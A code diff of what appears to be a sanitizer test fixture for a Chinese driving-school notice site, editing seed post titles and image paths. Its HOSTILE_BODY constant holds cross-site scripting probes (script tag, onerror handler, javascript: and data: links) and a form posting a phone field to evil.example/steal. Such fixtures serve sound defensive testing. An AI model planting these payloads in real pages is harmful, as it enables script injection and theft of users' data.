@@ -40,7 +40,7 @@ export const PLAIN_POST_ID = 70;
 const TITLES: [string, string][] = [
   ['端午节放假安排', '端午节期间训练场地开放时间调整如下'],
   ['科目二考场新增夜间场次', '考场夜间场次开放预约'],
-  ['暑期学车优惠活动开启', '暑期报名享受专属优惠'],
+  ['关于考场秩序的通知', '请各位学员遵守考场秩序，按时签到'],
   ['驾驶证申领流程说明', '取得驾照前需要准备的材料'],
   ['雨天练车安全提示', '雨天练车请注意以下事项'],
   ['科目三路考线路调整', '部分考试线路有所调整'],
@@ -64,7 +64,7 @@ const TITLES: [string, string][] = [
 function body(title: string, desc: string, i: number): string {
   return (
     `<h3>${title}</h3><p>各位学员：</p><p>${desc}，请相互转告。</p>` +
-    `<p><img src="upload/post/${(i % 4) + 1}.jpg" alt="" width="100%"></p>` +
+    `<p><img src="/vlmr/upload/post/${(i % 4) + 1}.jpg" alt="" width="100%"></p>` +
     `<p>如有疑问请联系客服，<a href="https://velmora.example/help">查看帮助</a>。</p><p>Velmora 学车服务中心</p>`
   );
 }
@@ -73,7 +73,7 @@ function body(title: string, desc: string, i: number): string {
 const HOSTILE_BODY =
   '<h3>关于考场秩序的通知</h3><p>请各位学员遵守考场秩序，按时签到。</p>' +
   '<script>window.__noticeScript = true;</script>' +
-  '<img src="upload/post/missing.jpg" onerror="window.__noticeOnerror = true">' +
+  '<img src="/vlmr/upload/post/missing.jpg" onerror="window.__noticeOnerror = true">' +
   '<p><a href="javascript:window.__noticeLink = true">点击查看考场地图</a></p>' +
   '<p><a href="data:text/html,<script>alert(1)</script>">下载须知</a></p>' +
   '<form action="https://evil.example/steal"><input name="phone"><button>提交</button></form>' +
